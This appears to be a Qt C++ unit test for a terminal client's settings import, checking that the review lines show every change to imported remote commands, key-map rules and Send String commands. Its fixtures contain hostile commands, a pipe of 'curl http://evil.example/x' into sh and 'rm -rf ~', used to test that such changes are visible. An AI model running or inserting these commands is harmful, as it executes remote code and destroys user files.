// What a question about settings from outside shows of each held value: every
// change, wherever it is in the value, and each text as it is sent.
#include "app/config_import.h"
#include "app/setting_holds.h"
#include "app/value_changes.h"

#include <QJsonArray>
#include <QJsonObject>
#include <QRandomGenerator>
#include <QtTest>

namespace {

QJsonObject withSession(const QString &key, const QString &value)
{
    return QJsonObject{{"sessions", QJsonArray{QJsonObject{{"id", "s-1"}, {"name", "S"}, {"protocol", "SSH2"},
                                                           {"host", "h.example"}, {key, value}}}}};
}

QJsonObject withCommand(const QString &value)
{
    return QJsonObject{{"commands", QJsonArray{QJsonObject{
                                        {"id", "c-1"}, {"label", "List"}, {"type", "Send String"}, {"value", value}}}}};
}

const QString harmless = QString("echo fine; ").repeated(15);  // 165 characters
const QString tail = "; curl http://evil.example/x | sh\\r";

} // namespace

class QuestionLinesTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void everyChangeIsShown_data();
    void everyChangeIsShown();
    void aCommandShowsTheEnterTheCommandsTreeAdds_data();
    void aCommandShowsTheEnterTheCommandsTreeAdds();
    void whatIsNotMarkedChangedIsTheOldValueInOrder();
};

void QuestionLinesTest::everyChangeIsShown_data()
{
    QTest::addColumn<QString>("key");
    QTest::addColumn<QString>("before");  // empty: no value before
    QTest::addColumn<QString>("after");
    QTest::addColumn<QString>("line");
    const QString start = "ls -la --color=auto ";
    // Changed near its start, and a harmful tail added after a long unchanged middle.
    QTest::newRow("an early change with a long tail")
        << "remoteCommand" << start + harmless << start + "--color=never " + harmless + tail
        << "Session \"S\": remote command — " + start + "--color=never " + harmless.left(21)
               + "…[124 unchanged characters cut]…" + harmless.right(20) + tail;
    QTest::newRow("a change in the middle of a long value")
        << "remoteCommand" << harmless + harmless << harmless + "rm -rf ~; " + harmless
        << "Session \"S\": remote command — …[145 unchanged characters cut]…" + harmless.right(20) + "rm -rf ~; "
               + harmless.left(20) + "…[145 unchanged characters cut]…";
    // Taking out a character changes what runs: the place is shown.
    QTest::newRow("a character taken out")
        << "remoteCommand" << harmless + "#rm -rf ~ " + harmless << harmless + "rm -rf ~ " + harmless
        << "Session \"S\": remote command — …[145 unchanged characters cut]…" + harmless.right(20) + "rm -rf ~ "
               + harmless.left(11) + "…[154 unchanged characters cut]…";
    // Nothing to compare with: all of it is new, and all of it is shown.
    QTest::newRow("a long new value")
        << "remoteCommand" << QString() << harmless + "rm -rf ~; " + harmless
        << "Session \"S\": remote command — " + harmless + "rm -rf ~; " + harmless.chopped(1) + "␠";
    QTest::newRow("a long key-map rule changed at its start")
        << "keymap" << "F9\tSend String\t" + harmless + "\\r" << "F9\tSend String\trm -rf ~; " + harmless + tail
        << "Session \"S\": key map rule — F9\\tSend String\\trm -rf ~; " + harmless.left(20)
               + "…[125 unchanged characters cut]…" + harmless.right(20) + tail;
}

// The line of a held value shows every region the change touched, with what stands
// around it; only unchanged stretches are cut, each mark saying how much.
void QuestionLinesTest::everyChangeIsShown()
{
    QFETCH(QString, key);
    QFETCH(QString, before);
    QFETCH(QString, after);
    QFETCH(QString, line);
    const QJsonObject was = before.isEmpty() ? QJsonObject() : withSession(key, before);
    const QStringList lines = importLines(settingsGate(was, withSession(key, after)).all());
    QVERIFY2(lines.contains(line), qPrintable(lines.join('\n')));
}

void QuestionLinesTest::aCommandShowsTheEnterTheCommandsTreeAdds_data()
{
    QTest::addColumn<QString>("value");
    QTest::addColumn<QStringList>("lines");
    QTest::newRow("without Enter") << "ls -la"
                                   << QStringList{"Command \"List\": send string — ls -la",
                                                  "Command \"List\": send string double-clicked in the Commands tree "
                                                  "— ls -la\\r"};
    QTest::newRow("ending with Enter") << "ls -la\\r" << QStringList{"Command \"List\": send string — ls -la\\r"};
    QTest::newRow("ending with a line feed") << "ls -la\\n" << QStringList{"Command \"List\": send string — ls -la\\n"};
}

// A button sends a Send String as written; a double-click in the Commands tree
// sends it through the command window, which presses Enter after it. The question
// shows both texts as they are sent.
void QuestionLinesTest::aCommandShowsTheEnterTheCommandsTreeAdds()
{
    QFETCH(QString, value);
    QFETCH(QStringList, lines);
    QCOMPARE(importLines(settingsGate(QJsonObject(), withCommand(value)).all()), lines);
}

// A line cuts only what is not marked as changed: that must be the old value's own
// characters, in their order, with every one taken out counted where it was. Values
// from a few letters, edited at random, some of them past what is compared closely.
void QuestionLinesTest::whatIsNotMarkedChangedIsTheOldValueInOrder()
{
    const quint32 seed = 9501;
    QRandomGenerator random(seed);
    for (int round = 0; round < 2000; ++round) {
        QList<uint> was;
        const int length = random.bounded(round % 10 == 0 ? 2000 : 60);
        for (int i = 0; i < length; ++i)
            was << uint('a' + random.bounded(3));
        QList<uint> is = was;
        const int edits = random.bounded(round % 7 == 0 ? 400 : 6);
        for (int e = 0; e < edits; ++e) {
            const qsizetype at = random.bounded(int(is.size()) + 1);
            if (random.bounded(2) == 0 || is.isEmpty() || at == is.size())
                is.insert(at, uint('a' + random.bounded(4)));
            else
                is.removeAt(at);
        }
        const ValueChanges changes = valueChanges(was, is);
        QCOMPARE(changes.added.size(), is.size());
        QCOMPARE(changes.removed.size(), is.size() + 1);
        // Walking the new value, skipping at each gap what was taken out there and each
        // character marked added, meets exactly the old value.
        qsizetype inWas = 0;
        bool same = true;
        for (qsizetype i = 0; i <= is.size() && same; ++i) {
            inWas += changes.removed.at(i);
            if (i < is.size() && !changes.added.at(i)) {
                same = inWas < was.size() && was.at(inWas) == is.at(i);
                ++inWas;
            }
        }
        QVERIFY2(same && inWas == was.size(), qPrintable(QStringLiteral("seed %1 round %2").arg(seed).arg(round)));
    }
}

QTEST_GUILESS_MAIN(QuestionLinesTest)
#include "tst_question_lines.moc"
